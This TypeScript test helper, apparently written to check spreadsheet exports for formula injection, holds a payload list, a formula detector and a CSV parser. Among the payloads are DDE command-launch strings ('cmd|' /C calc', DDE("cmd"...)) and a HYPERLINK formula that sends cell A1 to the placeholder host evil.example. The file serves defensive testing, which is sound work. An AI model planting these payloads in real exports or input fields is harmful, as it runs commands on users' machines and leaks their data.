// A spreadsheet's reading of exported text, strict on the side of danger: a
// file is split at the separator it is told (also one the file was not written
// with), a paste at tabs and line ends, quotes are honoured where a field
// starts, and a cell runs as a formula when "=", "+", "-" or "@" (also in full
// width) comes first, after any white space, unless the cell is a number.

/** Texts an outsider can put in a cell (a symbol, a comment) to have it run. */
export const FORMULA_PAYLOADS: readonly string[] = [
  '=1+1',
  '+1+1',
  '-1+1',
  '@SUM(1+1)',
  "=cmd|' /C calc'!A0",
  '=HYPERLINK("http://evil.example/?d="&A1,"ver")',
  '=DDE("cmd";"/C calc";"!A0")',
  '\t=1+1',
  '\r=1+1',
  '\n=1+1',
  ' =1+1',
  '\u00a0=1+1',
  '\ufeff=1+1',
  '\uff1d1+1',
  '\uff0b1+1',
  '\uff0d1+1',
  '\uff20SUM(1)',
  'x;=1+1',
  'x,=1+1',
  'x\t=1+1',
  'x\n=1+1',
  'x\r\n@SUM(1)',
  '"=1+1"',
  'x";=1+1;"',
  '=1+1;x',
  ';=1+1',
  ',+1+1',
  '-2+3',
  'EURUSD\t\t-1+1',
  '1;-1+1',
]

const FORMULA = /^\s*[=+\-@\uff1d\uff0b\uff0d\uff20]/
const NUMBER = /^\s*[-+]?(\d+\.?\d*|\.\d+)([eE][-+]?\d+)?\s*$/

export const isFormula = (cell: string) => FORMULA.test(cell) && !NUMBER.test(cell)

/** Records of cells; a lone CR, an LF or CR LF outside quotes ends a record. */
export function readDelimited(text: string, separator: string): string[][] {
  if (text.startsWith('\ufeff')) text = text.slice(1)
  const rows: string[][] = []
  let row: string[] = []
  let cell = ''
  let quoted = false
  let fieldStart = true
  for (let i = 0; i < text.length; i++) {
    const c = text[i]!
    if (quoted) {
      if (c !== '"') cell += c
      else if (text[i + 1] === '"') cell += '"', i++
      else quoted = false
    } else if (fieldStart && c === '"') {
      quoted = true
      fieldStart = false
    } else if (c === separator) {
      row.push(cell)
      cell = ''
      fieldStart = true
    } else if (c === '\r' || c === '\n') {
      row.push(cell)
      rows.push(row)
      row = []
      cell = ''
      fieldStart = true
      if (c === '\r' && text[i + 1] === '\n') i++
    } else {
      cell += c
      fieldStart = false
    }
  }
  row.push(cell)
  rows.push(row)
  return rows
}

/** The cells a spreadsheet would run, reading `text` with `separator`. */
export const formulaCells = (text: string, separator: string) => readDelimited(text, separator).flat().filter(isFormula)

/** A cell as it was before the export put apostrophes where a cell could start. */
export const withoutApostrophes = (cell: string) => cell.replace(/(^|[,;\t\r\n])'/g, '$1')
